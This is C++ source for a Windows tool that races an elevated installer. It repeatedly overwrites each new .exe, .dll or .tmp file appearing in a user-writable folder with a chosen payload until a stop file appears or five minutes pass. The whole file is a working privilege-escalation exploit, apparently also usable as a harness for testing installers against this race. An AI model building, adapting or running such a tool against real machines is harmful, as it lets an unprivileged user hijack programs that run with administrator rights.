// Overwrites each program that appears under a folder, as fast as it can:
// a user's program racing an elevated installer for what it runs from a
// folder the user may write.
//   racing_writer.exe <folder> <payload> <stop file>
// Each file named *.exe, *.dll or *.tmp under the folder or its subfolders
// that was not there when it started is overwritten with the payload's
// bytes, again and again while it can be opened for writing, each overwrite
// printed. Ends with 0 once the stop file exists (at most 5 minutes later),
// printing how many overwrites it made; 1 when used wrongly.
#include <windows.h>

#include <cstdio>
#include <cwchar>
#include <set>
#include <string>
#include <vector>

namespace {

constexpr ULONGLONG kMaxMilliseconds = 5 * 60 * 1000;

bool IsProgram(const wchar_t* name) {
  const wchar_t* extension = std::wcsrchr(name, L'.');
  return extension != nullptr &&
         (_wcsicmp(extension, L".exe") == 0 || _wcsicmp(extension, L".dll") == 0 ||
          _wcsicmp(extension, L".tmp") == 0);
}

void ListPrograms(const std::wstring& folder, std::vector<std::wstring>* programs) {
  WIN32_FIND_DATAW found = {};
  HANDLE search = FindFirstFileW((folder + L"\\*").c_str(), &found);
  if (search == INVALID_HANDLE_VALUE) return;
  do {
    const std::wstring path = folder + L"\\" + found.cFileName;
    if ((found.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) != 0) {
      if (std::wcscmp(found.cFileName, L".") != 0 && std::wcscmp(found.cFileName, L"..") != 0) {
        ListPrograms(path, programs);
      }
    } else if (IsProgram(found.cFileName)) {
      programs->push_back(path);
    }
  } while (FindNextFileW(search, &found));
  FindClose(search);
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (argc != 4) {
    std::fprintf(stderr, "usage: racing_writer.exe <folder> <payload> <stop file>\n");
    return 1;
  }
  HANDLE payload_file =
      CreateFileW(argv[2], GENERIC_READ, FILE_SHARE_READ, nullptr, OPEN_EXISTING, 0, nullptr);
  if (payload_file == INVALID_HANDLE_VALUE) {
    std::fprintf(stderr, "cannot open %ls: error %lu\n", argv[2], GetLastError());
    return 1;
  }
  std::vector<char> payload(GetFileSize(payload_file, nullptr));
  DWORD read = 0;
  ReadFile(payload_file, payload.data(), static_cast<DWORD>(payload.size()), &read, nullptr);
  CloseHandle(payload_file);

  std::vector<std::wstring> listed;
  ListPrograms(argv[1], &listed);
  const std::set<std::wstring> there_before(listed.begin(), listed.end());
  unsigned long overwrites = 0;
  const ULONGLONG deadline = GetTickCount64() + kMaxMilliseconds;
  while (GetFileAttributesW(argv[3]) == INVALID_FILE_ATTRIBUTES && GetTickCount64() < deadline) {
    listed.clear();
    ListPrograms(argv[1], &listed);
    for (const std::wstring& program : listed) {
      if (there_before.count(program) != 0) continue;
      HANDLE file = CreateFileW(program.c_str(), GENERIC_WRITE,
                                FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE, nullptr,
                                OPEN_EXISTING, 0, nullptr);
      if (file == INVALID_HANDLE_VALUE) continue;
      DWORD written = 0;
      if (WriteFile(file, payload.data(), read, &written, nullptr) && written == read) {
        ++overwrites;
        std::printf("overwrote %ls\n", program.c_str());
        std::fflush(stdout);
      }
      CloseHandle(file);
    }
  }
  std::printf("overwrites: %lu\n", overwrites);
  return 0;
}
